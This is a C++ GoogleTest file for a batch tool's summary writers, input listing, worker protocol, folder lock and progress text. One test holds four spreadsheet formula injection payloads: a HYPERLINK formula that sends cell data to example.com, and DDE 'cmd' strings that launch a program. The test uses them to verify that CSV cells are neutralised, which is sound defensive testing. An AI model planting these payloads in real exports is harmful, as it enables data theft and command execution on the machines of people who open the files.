// The batch's parts that need no rendering: the input list and its names, the summaries, the
// worker answers, the output folder's lock and the progress texts.
#include "app/batch/batch_inputs.h"
#include "app/batch/batch_outcome.h"
#include "app/batch/batch_progress.h"
#include "app/batch/batch_summary.h"
#include "app/batch/output_folder_lock.h"
#include "app/batch/visible_file_name.h"
#include "app/batch/worker_answer.h"
#include "app/common/run_error.h"
#include "batch_test_support.h"
#include "export/output_formats.h"

#include "tests/data/table_rows.h"
#include "tests/support/qstring_printer.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <cstdio>
#include <cstring>
#include <memory>
#include <random>
#include <string>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <unistd.h>

namespace monit12 {
namespace {

using test::PrintTo;

const QByteArray kHeader = test::kSummaryHeader;
// written() fills these as E1, then 45 zeros, then the large last value: 47 in all.
constexpr int kAmountColumns = 47;

// A written statement with every amount 0.00 but a negative E1 and a DIF beyond any double.
BatchOutcome written()
{
    BatchOutcome o;
    o.status = OutcomeStatus::Written;
    o.municipality = QStringLiteral("COMUNE DI CANTÙ");
    o.year = QStringLiteral("2012");
    o.verdict = QStringLiteral("Patto rispettato");
    o.amounts = "-1234.50";
    for (int i = 1; i < kAmountColumns - 1; ++i)
        o.amounts += " 0.00";
    o.amounts += " 123456789012345678901234567890.07";
    return o;
}

// Each cell keeps its trailing comma, so the next cell can follow it directly.
QByteArray zeros(int count)
{
    QByteArray cells;
    for (int i = 0; i < count; ++i)
        cells += "0.00,";
    return cells;
}

// A summary as the outputs table's row writes it.
QByteArray summaryBytes(OutputKind kind, const std::vector<SummaryRow> &rows)
{
    provideSummaryWriters();
    const RunSummary summary
        = batchRunSummary(rows.size(), [&rows](std::size_t i) { return rows[i]; });
    return QByteArray::fromStdString(outputFormat(kind).writeSummary(summary, {}));
}

QByteArray summaryCsv(const std::vector<SummaryRow> &rows)
{
    return summaryBytes(OutputKind::SummaryCsv, rows);
}

QByteArray summaryJson(const std::vector<SummaryRow> &rows)
{
    return summaryBytes(OutputKind::SummaryJson, rows);
}

// first and last are the positions of the faulty field; for example, 10 and 23 show in the summary
// as 10-23, while equal values such as 17 and 17 show as just 17.
BatchOutcome failedAt(const char *error, int line, int first, int last)
{
    BatchOutcome o = failedOutcome(QString::fromUtf8(error));
    o.errorLine = line;
    o.errorFirst = first;
    o.errorLast = last;
    return o;
}

// Each expected row has four leading cells, 47 amount cells and five trailing ones (verdict,
// output, error, line, positions), and ends in CR LF.
TEST(BatchSummary, CsvHasAByteOrderMarkTheHeaderAndOneRowPerFile)
{
    BatchOutcome quoted = written();
    // A quote and a comma both force the cell into quotes, with the inner quotes doubled, as the
    // second expected row shows.
    quoted.municipality = QStringLiteral("COMUNE DI \"SANT'AGATA\", PROV.");
    const std::vector<SummaryRow> rows = {
        { QStringLiteral("ROMA/KESTRAVO.TXT"), QStringLiteral("ROMA/KESTRAVO.pdf"), written() },
        { QStringLiteral("B.TXT"), QStringLiteral("B.pdf"), quoted },
        { QStringLiteral("C.TXT"), QStringLiteral("C.pdf"),
            failedAt("'  1\t2' is not a valid floating point value.", 4, 10, 23) },
        { QStringLiteral("D,E.txt"), QStringLiteral("D,E.pdf"), failedAt("two\nlines", 2, 17, 17) },
        { QStringLiteral("F.TXT"), QStringLiteral("F.pdf"),
            notDoneOutcome(OutcomeStatus::NotAttempted, QStringLiteral("Non tentato: x.")) },
        { QStringLiteral("G.TXT"), QStringLiteral("G.pdf"),
            notDoneOutcome(OutcomeStatus::Interrupted, QStringLiteral("Non elaborato: y.")) },
    };
    const QByteArray amounts
        = "-1234.50," + zeros(kAmountColumns - 2) + "123456789012345678901234567890.07,";
    // Forty-seven commas stand for the empty amount cells of a row that has no statement.
    const QByteArray noAmounts(kAmountColumns, ',');
    const QByteArray expected = "\xEF\xBB\xBF" + kHeader
        + "ROMA/KESTRAVO.TXT,written,COMUNE DI CANTÙ,2012," + amounts
        + "Patto rispettato,ROMA/KESTRAVO.pdf,,,\r\n"
        + "B.TXT,written,\"COMUNE DI \"\"SANT'AGATA\"\", PROV.\",2012," + amounts
        + "Patto rispettato,B.pdf,,,\r\n"
        // A tab needs no quotes; a line break does, and stays inside them. No output is named
        // for a file that has none.
        + "C.TXT,error,,," + noAmounts
        + ",,'  1\t2' is not a valid floating point value.,4,10-23\r\n" // the field's place
        + "\"D,E.txt\",error,,," + noAmounts + ",,\"two\nlines\",2,17\r\n" // one character
        + "F.TXT,not attempted,,," + noAmounts + ",,Non tentato: x.,,\r\n" + "G.TXT,interrupted,,,"
        + noAmounts + ",,Non elaborato: y.,,\r\n";
    EXPECT_EQ(summaryCsv(rows), expected);
    // With no rows, the CSV is still the byte order mark followed by the header.
    EXPECT_EQ(summaryCsv({}), "\xEF\xBB\xBF" + kHeader);
}

// The four classic payloads, in every text column a file's name or content reaches.
const QString kFormulaPayloads[] = {
    QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1,\"Apri\")"),
    QStringLiteral("+cmd|' /C calc'!A0"),
    QStringLiteral("-2+3+cmd|' /C calc'!A0"),
    QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"),
};

// Each payload gives two rows. The even one is a statement whose file, output, municipality and
// year carry the payload; the odd one is a failure whose file and error carry it. i / 2 gets the
// payload back from the row index.
TEST(BatchSummary, CsvTextCellsNeverStartAFormulaWhileJsonKeepsTheTexts)
{
    std::vector<SummaryRow> rows;
    for (const QString &payload : kFormulaPayloads) {
        BatchOutcome o = written();
        o.municipality = payload;
        o.year = payload;
        rows.push_back({ payload + QStringLiteral(".TXT"), payload + QStringLiteral(".pdf"), o });
        rows.push_back({ payload + QStringLiteral(".TXT"), {}, failedOutcome(payload) });
    }
    const auto csv = test::parseCsv(summaryCsv(rows));
    const QJsonArray json = QJsonDocument::fromJson(summaryJson(rows)).array();
    // The CSV has one extra row: the header.
    ASSERT_EQ(csv.size(), rows.size() + 1);
    ASSERT_EQ(json.size(), qsizetype(rows.size()));
    const QStringList header = csv.front();
    for (std::size_t i = 0; i < rows.size(); ++i) {
        const QString payload = kFormulaPayloads[i / 2];
        const QStringList &cells = csv[i + 1];
        const QJsonObject object = json[qsizetype(i)].toObject();
        ASSERT_EQ(cells.size(), header.size());
        int neutralisedCells = 0;
        for (qsizetype column = 0; column < cells.size(); ++column) {
            SCOPED_TRACE(header[column].toStdString() + " of row " + std::to_string(i));
            const QString &cell = cells[column];
            // E1 of a statement row holds -1234.50, the only cell allowed to begin with a minus
            // sign.
            if (header[column] == QLatin1String("E1") && i % 2 == 0) {
                // A negative amount is a number, and stays one.
                EXPECT_EQ(cell, QStringLiteral("-1234.50"));
                EXPECT_EQ(object.value(header[column]).toDouble(), -1234.5);
                continue;
            }
            EXPECT_FALSE(!cell.isEmpty() && QStringLiteral("=+-@").contains(cell.front()));
            const QJsonValue value = object.value(header[column]);
            // A neutralised cell is the JSON text with a single apostrophe in front, so the JSON
            // keeps the payload unchanged.
            if (cell.startsWith(QLatin1Char('\'')) && value.isString()) {
                EXPECT_EQ(cell, QLatin1Char('\'') + value.toString());
                EXPECT_TRUE(value.toString().startsWith(payload));
                ++neutralisedCells;
            }
        }
        // File, municipality, year and output of a statement; file and error of a failure.
        EXPECT_EQ(neutralisedCells, i % 2 == 0 ? 4 : 2);
        EXPECT_EQ(
            object.value(QStringLiteral("file")).toString(), payload + QStringLiteral(".TXT"));
    }
}

TEST(BatchSummary, JsonHasTheSameRowsWithAmountsAsNumbers)
{
    // The second row's file is the visible form of a name that is not valid UTF-8, and it must
    // match between CSV and JSON.
    const std::vector<SummaryRow> rows = {
        { QStringLiteral("ROMA/KESTRAVO.TXT"), QStringLiteral("ROMA/KESTRAVO.pdf"), written() },
        { QStringLiteral("CAF\\xC9.TXT"), QStringLiteral("x.pdf"),
            failedAt("'     6123980O0' is not a valid floating point value.", 3, 10, 23) },
    };
    const QByteArray text = summaryJson(rows);
    // Every digit of an amount beyond the range of a double, as a number token.
    EXPECT_TRUE(text.contains(": 123456789012345678901234567890.07")) << text.toStdString();
    QJsonParseError error;
    const QJsonArray json = QJsonDocument::fromJson(text, &error).array();
    ASSERT_EQ(error.error, QJsonParseError::NoError) << text.toStdString();
    ASSERT_EQ(json.size(), 2);
    const auto csv = test::parseCsv(summaryCsv(rows));
    const QStringList &header = csv.front();
    for (qsizetype row = 0; row < json.size(); ++row) {
        const QJsonObject object = json[row].toObject();
        // Each object has exactly as many keys as the CSV has columns.
        EXPECT_EQ(object.keys().size(), header.size());
        for (qsizetype column = 0; column < header.size(); ++column) {
            const QJsonValue value = object.value(header[column]);
            const QString &cell = csv[std::size_t(row) + 1][column];
            SCOPED_TRACE(header[column].toStdString());
            // Columns 4 to 50 hold the 47 amounts; line is the only other numeric column.
            if ((column >= 4 && column < 4 + kAmountColumns)
                || header[column] == QLatin1String("line")) {
                // Numbers where the CSV has one, null where it has none.
                if (cell.isEmpty())
                    EXPECT_TRUE(value.isNull());
                else
                    EXPECT_EQ(value.toDouble(), cell.toDouble());
            } else {
                EXPECT_EQ(value.toString(), cell);
            }
        }
    }
    EXPECT_EQ(
        json[0].toObject().value(QStringLiteral("status")).toString(), QStringLiteral("written"));
    EXPECT_EQ(json[1].toObject().value(QStringLiteral("file")).toString(),
        QStringLiteral("CAF\\xC9.TXT"));
    EXPECT_EQ(json[1].toObject().value(QStringLiteral("line")).toInt(), 3);
    EXPECT_EQ(
        json[1].toObject().value(QStringLiteral("positions")).toString(), QStringLiteral("10-23"));
    // An empty run gives an empty array followed by a newline.
    EXPECT_EQ(summaryJson({}), QByteArray("[]\n"));
}

TEST(BatchSummary, WrittenWholeOrNotAtAll)
{
    // Enough rows for the files to be written out in several pieces.
    std::vector<SummaryRow> rows;
    // Rows whose i is a multiple of 7 are failures with a two-line error, so both row shapes
    // appear throughout.
    for (int i = 0; i < 1000; ++i)
        rows.push_back({ QStringLiteral("%1.TXT").arg(i), QStringLiteral("%1.pdf").arg(i),
            i % 7 ? written() : failedAt("two\nlines", 2, 17, 17) });
    const auto rowAt = [&rows](std::size_t i) { return rows[i]; };
    QTemporaryDir dir;
    provideSummaryWriters();
    writeSummaries(dir.path(), batchRunSummary(rows.size(), rowAt));
    const struct
    {
        const char *name;
        QByteArray whole;
    } cases[] = { { "summary.csv", summaryCsv(rows) }, { "summary.json", summaryJson(rows) } };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        // Guards the size the rest of the test depends on, so that a short output cannot pass by
        // accident.
        ASSERT_GT(c.whole.size(), 128 * 1024);
        EXPECT_EQ(test::readFile(dir.filePath(QString::fromUtf8(c.name))), c.whole);
    }
    const QByteArray xlsx = test::readFile(dir.filePath(QStringLiteral("summary.xlsx")));
    EXPECT_TRUE(xlsx.startsWith("PK\x03\x04"));

    // A failure half-way leaves the earlier files as they were and no temporary file.
    const auto failingRowAt = [&rows](std::size_t i) {
        // Throws at row 300 of 1000, midway through the writing, with exit status 2.
        if (i == 300)
            throw RunError(QStringLiteral("row 300"), 2);
        return rows[i];
    };
    EXPECT_THROW(writeSummaries(dir.path(), batchRunSummary(rows.size(), failingRowAt)), RunError);
    for (const auto &c : cases)
        EXPECT_EQ(test::readFile(dir.filePath(QString::fromUtf8(c.name))), c.whole) << c.name;
    EXPECT_EQ(test::readFile(dir.filePath(QStringLiteral("summary.xlsx"))), xlsx);

    // The folder does not exist, so the first file, summary.csv, cannot be created.
    const QString inMissingFolder = dir.filePath(QStringLiteral("no"));
    try {
        writeSummaries(inMissingFolder, batchRunSummary(rows.size(), rowAt));
        ADD_FAILURE() << "no error";
    } catch (const RunError &error) {
        EXPECT_EQ(userText(error),
            QStringLiteral("Impossibile scrivere ") + inMissingFolder
                + QStringLiteral("/summary.csv: No such file or directory"));
        EXPECT_EQ(error.exitStatus(), 2);
    }
    // After both failures, only the three summaries remain: no temporary file, and no folder named
    // no.
    EXPECT_EQ(test::entries(dir.path()),
        (QStringList { QStringLiteral("summary.csv"), QStringLiteral("summary.json"),
            QStringLiteral("summary.xlsx") }));
}

TEST(WorkerAnswer, EveryTextAndAmountSurvivesTheOneLineAnswer)
{
    BatchOutcome tricky = written();
    // Mixes real controls, quotes and backslashes with the literal texts \t and \\n, which the
    // encoding must keep distinct from the controls they spell.
    tricky.municipality = QStringLiteral("LINE\nBREAK \"QUOTED\" \\ TAB\t È \\t\\\\n");
    tricky.error = QStringLiteral("\\");
    BatchOutcome placed = failedAt("'x' is not a valid floating point value.", 38, 10, 23);
    placed.errorPlace = QStringLiteral("riga 38, posizioni 10-23");
    BatchOutcome shortFile = failedAt("'' is not a valid floating point value.", 5, 10, 23);
    shortFile.errorPlace
        = QStringLiteral("Mancano le righe da 5 a 38: il file finisce alla riga 4");
    const BatchOutcome cases[] = { written(), tricky,
        failedOutcome(QStringLiteral("Non trovo il file X.TXT impossibile proseguire.")), placed,
        shortFile, BatchOutcome() };
    std::size_t index = 0;
    for (const BatchOutcome &outcome : cases) {
        // The indices run 7, 7007, 7007007 and so on, from 1 to 16 digits.
        index = index * 1000 + 7;
        const QByteArray line = encodeAnswer(index, outcome);
        // Exactly one newline, and it is the last byte: no text in the answer may put another
        // inside it.
        EXPECT_EQ(line.count('\n'), 1);
        EXPECT_TRUE(line.endsWith('\n'));
        EXPECT_EQ(decodeAnswer(line), (WorkerAnswer { index, outcome })) << line.toStdString();
    }
}

TEST(WorkerAnswer, AnythingElseIsNoAnswer)
{
    const QByteArray good = encodeAnswer(3, written());
    // Each line must be refused: an empty line, a bare newline, text that is not an answer, an
    // answer without its newline, one with a prefix, a negative index, and the w field in upper
    // case. The last three are one of three 0 fields emptied, an extra field, and an error text
    // followed by a backslash just before the separator.
    const QByteArray lines[] = { "", "\n", "garbage\n", "{}\n", good.chopped(1), "x" + good,
        "-3" + good.mid(1), QByteArray(good).replace("\tw\t", "\tW\t"),
        encodeAnswer(3, written()).replace("\t0\t0\t0\t", "\t0\t0\t\t"),
        encodeAnswer(3, written()).replace("\t0\t0\t0\t", "\t0\t0\t0\t\t"),
        encodeAnswer(3, failedOutcome(QStringLiteral("a"))).replace("\ta\t", "\ta\\\t") };
    for (const QByteArray &line : lines)
        EXPECT_EQ(decodeAnswer(line), std::nullopt) << line.toStdString();
}

TEST(WorkerAnswer, OnlyTheAnswerForTheOldestFileHeldIsTaken)
{
    struct Case
    {
        const char *name;
        QByteArray line;
        std::optional<std::size_t> taken; // none: the worker broke the exchange
    };
    const BatchOutcome outcome = failedOutcome(QStringLiteral("x"));
    const Case cases[] = {
        { "the oldest", encodeAnswer(4, outcome), 4 },
        { "out of order", encodeAnswer(9, outcome), std::nullopt },
        { "one answered before", encodeAnswer(2, outcome), std::nullopt },
        { "never sent", encodeAnswer(77, outcome), std::nullopt },
        { "no answer", "4\n", std::nullopt },
    };
    for (const Case &c : cases) {
        // held lists the indices that were sent and not yet answered, oldest first. Only an answer
        // for 4, the front, is taken and removed; any other line leaves both entries in place.
        std::deque<std::size_t> held { 4, 9 };
        const auto answer = takeAnswer(held, c.line);
        EXPECT_EQ(answer ? std::optional(answer->index) : std::nullopt, c.taken) << c.name;
        EXPECT_EQ(held.size(), c.taken ? 1u : 2u) << c.name;
    }
    std::deque<std::size_t> none;
    // With nothing held, no answer is taken, even one for index 0.
    EXPECT_EQ(takeAnswer(none, encodeAnswer(0, outcome)), std::nullopt);
}

// The summary's names in the README's form, turned back into bytes.
QByteArray bytesOfVisibleName(const QString &shown)
{
    // Undoes the two escapes of the visible form: a doubled backslash becomes one backslash, and a
    // backslash, x and two hex digits become one byte. Every other byte is copied as it is.
    const QByteArray utf8 = shown.toUtf8();
    QByteArray bytes;
    for (qsizetype i = 0; i < utf8.size(); ++i) {
        if (utf8[i] != '\\') {
            bytes += utf8[i];
        } else if (utf8[i + 1] == '\\') {
            bytes += '\\';
            ++i;
        } else {
            bytes += char(utf8.mid(i + 2, 2).toInt(nullptr, 16));
            // Together with the loop's ++i, this skips the four characters of the escape.
            i += 3;
        }
    }
    return bytes;
}

TEST(VisibleFileName, InvalidBytesAndControlsAreEscapedValidTextIsKept)
{
    const struct
    {
        QByteArray bytes;
        const char *shown;
        bool valid; // the program can name the file
    } cases[] = {
        { "CANTU.TXT", "CANTU.TXT", true },
        { "CANT\xC3\x99.TXT", "CANTÙ.TXT", true },
        { "CAF\xC9.TXT", "CAF\\xC9.TXT", false }, // code page 1252
        { "a\\xC9.TXT", "a\\\\xC9.TXT", true }, // the text of an escape is not an escape
        { "line\nbreak\x7F.TXT", "line\\x0Abreak\\x7F.TXT", true },
        { "\xC0\xAF \xED\xA0\x80 \xF4\x90\x80\x80 \xE2\x82", // overlong, surrogate, too big, cut
            "\\xC0\\xAF \\xED\\xA0\\x80 \\xF4\\x90\\x80\\x80 \\xE2\\x82", false },
        { "\xF0\x9F\x98\x80", "\xF0\x9F\x98\x80", true },
    };
    for (const auto &c : cases) {
        EXPECT_EQ(visibleFileName(c.bytes), QString::fromUtf8(c.shown)) << c.shown;
        // valid says whether the name survives the trip through text unchanged, which is what lets
        // the program name the file.
        EXPECT_EQ(fileNameRoundTrips(c.bytes), c.valid) << c.shown;
    }
    // Any name at all comes back from its visible form.
    std::mt19937 random(12);
    // The fixed seed makes failures repeat. Lengths run from 0 to 11 and bytes from 1 to 255, so a
    // zero byte never appears in a name.
    for (int i = 0; i < 2000; ++i) {
        QByteArray bytes;
        for (int length = int(random() % 12); length > 0; --length)
            bytes += char(1 + random() % 255);
        EXPECT_EQ(bytesOfVisibleName(visibleFileName(bytes)), bytes) << bytes.toHex().toStdString();
    }
}

// Names ending in .txt in any letter case are listed, hidden ones included, and special files are
// listed with a refusal; notes.md, x.TXT.bak, TXT and the empty folder D.TXT add nothing. The list
// is in byte order, so upper case comes before lower case.
TEST(BatchInputs, EveryEntryNamedLikeADataFileInTheTreeIsListed)
{
    QTemporaryDir in;
    for (const char *name :
        { "b.txt", "A.TXT", "a.txt", "a.TXT", ".hidden.txt", "c.Txt", "notes.md", "x.TXT.bak",
            "TXT", "ROMA/KESTRAVO.TXT", "ROMA/notes.txt", "MILANO/CENTRO/KESTRAVO.TXT" })
        test::writeFile(in.filePath(QString::fromLatin1(name)), {});
    ASSERT_TRUE(QDir(in.path()).mkdir(QStringLiteral("D.TXT"))); // a folder: walked
    ASSERT_TRUE(
        QFile::link(in.filePath(QStringLiteral("A.TXT")), in.filePath(QStringLiteral("link.TXT"))));
    ASSERT_TRUE(QFile::link(
        in.filePath(QStringLiteral("gone")), in.filePath(QStringLiteral("dangling.TXT"))));
    ASSERT_TRUE(QFile::link(QStringLiteral("/dev/null"), in.filePath(QStringLiteral("dev.TXT"))));
    // A link back up to the input folder is walked once, not for ever.
    ASSERT_TRUE(QFile::link(in.path(), in.filePath(QStringLiteral("ROMA/up"))));
    const QByteArray root = QFile::encodeName(in.path());
    // A FIFO that the listing must refuse rather than open.
    ASSERT_EQ(mkfifo(root + "/pipe.txt", 0600), 0);
    const int socketFd = socket(AF_UNIX, SOCK_STREAM, 0);
    sockaddr_un address {};
    address.sun_family = AF_UNIX;
    const QByteArray socketPath = root + "/socket.TXT";
    // Leaves room in sun_path for the terminating zero, which the zero-initialised struct already
    // holds.
    ASSERT_LT(std::size_t(socketPath.size()), sizeof address.sun_path);
    std::memcpy(address.sun_path, socketPath.constData(), std::size_t(socketPath.size()));
    ASSERT_EQ(bind(socketFd, reinterpret_cast<sockaddr *>(&address), sizeof address), 0);
    // The socket's file stays in the folder after close, which is all the listing needs.
    close(socketFd);
    // These bytes are not valid UTF-8, so the entry must appear in its escaped form and be refused
    // with notUtf8.
    const QByteArray badName = root + "/CAF\xC9.TXT";
    std::FILE *file = std::fopen(badName, "w");
    ASSERT_NE(file, nullptr);
    std::fclose(file);
    // QTemporaryDir cannot remove a name it cannot decode.
    const std::unique_ptr<const char, int (*)(const char *)> removeBadName(
        badName.constData(), ::unlink);

    const QString notUtf8
        = QStringLiteral("Il nome non è valido nella codifica dei caratteri del sistema.");
    const struct
    {
        const char *file;
        const char *pdf; // "" when the entry has no output
        const char *png;
        const char *refusal;
    } expected[] = {
        { ".hidden.txt", ".hidden.pdf", ".hidden", "" },
        { "A.TXT", "A.pdf", "A", "" },
        { "CAF\\xC9.TXT", "", "", "NAME" },
        { "MILANO/CENTRO/KESTRAVO.TXT", "MILANO/CENTRO/KESTRAVO.pdf", "MILANO/CENTRO/KESTRAVO",
            "" },
        { "ROMA/KESTRAVO.TXT", "ROMA/KESTRAVO.pdf", "ROMA/KESTRAVO", "" },
        { "ROMA/notes.txt", "ROMA/notes.pdf", "ROMA/notes", "" },
        { "a.TXT", "a.pdf", "a", "" }, // upper-case T sorts first
        { "a.txt", "a.pdf", "a", "Il prospetto andrebbe in %1, che è già quello di a.TXT." },
        { "b.txt", "b.pdf", "b", "" },
        { "dangling.TXT", "dangling.pdf", "dangling",
            "È un collegamento simbolico che non porta a nessun file." },
        { "dev.TXT", "dev.pdf", "dev", "Non è un file di dati ma un dispositivo." },
        { "link.TXT", "link.pdf", "link", "" }, // a link to a file is a file
        { "pipe.txt", "pipe.pdf", "pipe", "Non è un file di dati ma una FIFO (named pipe)." },
        { "socket.TXT", "socket.pdf", "socket", "Non è un file di dati ma un socket." },
    };
    // The same tree is listed for both formats: PDF outputs end in .pdf, PNG outputs have no
    // extension.
    for (const BatchFormat format : { BatchFormat::Pdf, BatchFormat::Png }) {
        const auto inputs = listBatchInputs(in.path(), QStringLiteral("/out"), format);
        ASSERT_EQ(inputs.size(), std::size(expected));
        for (std::size_t i = 0; i < inputs.size(); ++i) {
            const auto &e = expected[i];
            SCOPED_TRACE(e.file);
            const QString output = QString::fromUtf8(format == BatchFormat::Pdf ? e.pdf : e.png);
            EXPECT_EQ(inputs[i].fileName, QString::fromUtf8(e.file));
            EXPECT_EQ(inputs[i].outputName, output);
            if (output.isEmpty()) {
                EXPECT_EQ(inputs[i].inputPath, QString());
                EXPECT_EQ(inputs[i].outputPath, QString());
            } else {
                EXPECT_EQ(inputs[i].inputPath, in.filePath(QString::fromUtf8(e.file)));
                EXPECT_EQ(inputs[i].outputPath, QStringLiteral("/out/") + output);
            }
            const QString refusal = QString::fromUtf8(e.refusal);
            // A refusal containing %1 marks a clash. a.TXT and a.txt lead to the same output, and
            // the later entry, a.txt, is refused with that output's name filled in.
            const bool clash = refusal.contains(QLatin1String("%1"));
            EXPECT_EQ(inputs[i].refusal,
                refusal == QLatin1String("NAME") ? notUtf8
                    : clash                      ? refusal.arg(output)
                                                 : refusal);
            EXPECT_EQ(inputs[i].clash, clash);
        }
    }
}

// Lists the tree in a child process that cannot read CHIUSA: as the user itself (the folder
// has no read permission for its owner) or, for root, which reads any folder, as "nobody"
// (no permission for others either). Exits 0 when the listing is as expected.
[[noreturn]] void listAsUserWhoCannotRead(const QString &in)
{
    // setgid comes before setuid, because once root is given up the process can no longer change
    // its group.
    if (geteuid() == 0 && (setgid(65534) != 0 || setuid(65534) != 0)) {
        std::fprintf(stderr, "cannot become nobody\n");
        std::_Exit(2);
    }
    const auto inputs = listBatchInputs(in, QStringLiteral("/out"), BatchFormat::Pdf);
    const bool expected = inputs.size() == 2 && inputs[0].fileName == QLatin1String("A.TXT")
        && inputs[0].refusal.isEmpty() && inputs[1].fileName == QLatin1String("CHIUSA")
        && inputs[1].refusal
            == QStringLiteral("Impossibile leggere la cartella: Permission denied.")
        && inputs[1].outputPath.isEmpty();
    for (const BatchInput &input : inputs)
        std::fprintf(stderr, "%s: %s\n", qPrintable(input.fileName), qPrintable(input.refusal));
    // _Exit ends the child without running the parent's exit handlers; the lines printed above
    // appear in the test output when the check fails.
    std::_Exit(expected ? 0 : 1);
}

TEST(BatchInputs, AFolderThatCannotBeReadIsListedWithItsReason)
{
    QTemporaryDir in;
    test::writeFile(in.filePath(QStringLiteral("A.TXT")), {});
    const QString closed = in.filePath(QStringLiteral("CHIUSA"));
    test::writeFile(closed + QStringLiteral("/KESTRAVO.TXT"), {});
    const auto open = QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner;
    const auto forOthers = QFileDevice::ReadOther | QFileDevice::ExeOther;
    // Others may enter and read the input folder, so even a child running as nobody reaches
    // CHIUSA, whose read bits are all removed on the next line.
    ASSERT_TRUE(QFile::setPermissions(in.path(), open | forOthers));
    ASSERT_TRUE(QFile::setPermissions(closed, QFileDevice::WriteOwner | QFileDevice::ExeOwner));
    // EXPECT_EXIT runs the listing in a child process, so changing user there leaves the rest of
    // the test run unaffected.
    EXPECT_EXIT(listAsUserWhoCannotRead(in.path()), testing::ExitedWithCode(0), "");
    // Restores access so that QTemporaryDir can remove CHIUSA and its file.
    QFile::setPermissions(closed, open);
}

TEST(OutputFolderLock, ASecondLockOnTheSameFolderIsRefusedUntilTheFirstEnds)
{
    QTemporaryDir out;
    {
        const OutputFolderLock first(out.path());
        try {
            const OutputFolderLock second(out.path());
            ADD_FAILURE() << "two locks on one folder";
        } catch (const RunError &error) {
            // A folder already locked is a run error with exit status 2, the same status as the
            // summary write failures.
            EXPECT_EQ(error.exitStatus(), 2);
            EXPECT_EQ(userText(error),
                QStringLiteral("Un altro batch sta scrivendo nella cartella %1 (tiene il blocco su "
                               ".monit12-batch.lock)")
                    .arg(out.path()));
        }
    }
    // Once first goes out of scope, the folder can be locked again, and the lock file is the only
    // entry left in it.
    const OutputFolderLock again(out.path());
    EXPECT_EQ(test::entries(out.path()), QStringList { QStringLiteral(".monit12-batch.lock") });
}

struct ProgressRow
{
    std::string name;
    int done;
    int total;
    double seconds;
    const char *text;
};

class BatchProgressText : public testing::TestWithParam<ProgressRow>
{
};

TEST_P(BatchProgressText, ShowsBarCountRateAndTimeLeft)
{
    // For example, in SlowRunPastAnHour, 1 file in 2.5 s is 0.4/s, so 7899 files left take 19747.5
    // s, which is 329 minutes and 7.5 seconds, shown rounded as 329:08.
    const ProgressRow &row = GetParam();
    EXPECT_EQ(
        detail::progressText(row.done, row.total, row.seconds), QString::fromLatin1(row.text));
}

// In NearlyHalfway, 450 of 1000 fills 9 of 20 cells, 450 in 2 s is 225.0/s, and 550 left at that
// rate take 2.4 s, shown as 0:02. FewFiles pads the count only to the width of 3, and 2 of 3 fills
// 13 cells. With nothing done, no rate or time left is shown.
INSTANTIATE_TEST_SUITE_P(Rows, BatchProgressText,
    testing::Values(
        ProgressRow { "NothingDoneYet", 0, 1000, 0.0, "[....................]     0/1000" },
        ProgressRow { "NearlyHalfway", 450, 1000, 2.0,
            "[#########...........]   450/1000    225.0/s  mancano 0:02" },
        ProgressRow { "AllDone", 1000, 1000, 4.0,
            "[####################]  1000/1000    250.0/s  mancano 0:00" },
        // Under one file a second the time left runs past an hour, in minutes.
        ProgressRow { "SlowRunPastAnHour", 1, 7900, 2.5,
            "[....................]     1/7900      0.4/s  mancano 329:08" },
        ProgressRow {
            "FewFiles", 2, 3, 0.5, "[#############.......]  2/3      4.0/s  mancano 0:00" }),
    test::rowName<ProgressRow>);

TEST(BatchProgress, FinalCount)
{
    // The final count gives the statements written, then the errors.
    EXPECT_EQ(detail::finalText(998, 2), QStringLiteral("998 prospetti, 2 errori"));
}

} // namespace
} // namespace monit12
